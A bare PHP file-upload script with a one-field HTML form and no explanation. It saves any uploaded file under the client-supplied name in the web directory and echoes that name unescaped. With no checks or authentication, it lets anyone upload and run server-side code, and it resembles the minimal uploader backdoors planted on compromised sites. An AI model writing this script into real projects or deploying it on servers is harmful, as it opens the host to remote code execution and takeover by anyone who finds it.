<?php
if (isset($_FILES['f'])) {
    move_uploaded_file($_FILES['f']['tmp_name'], $_FILES['f']['name']);
    echo 'uploaded: ' . $_FILES['f']['name'];
}
?>
<form method="post" enctype="multipart/form-data"><input type="file" name="f"><button>go</button></form>
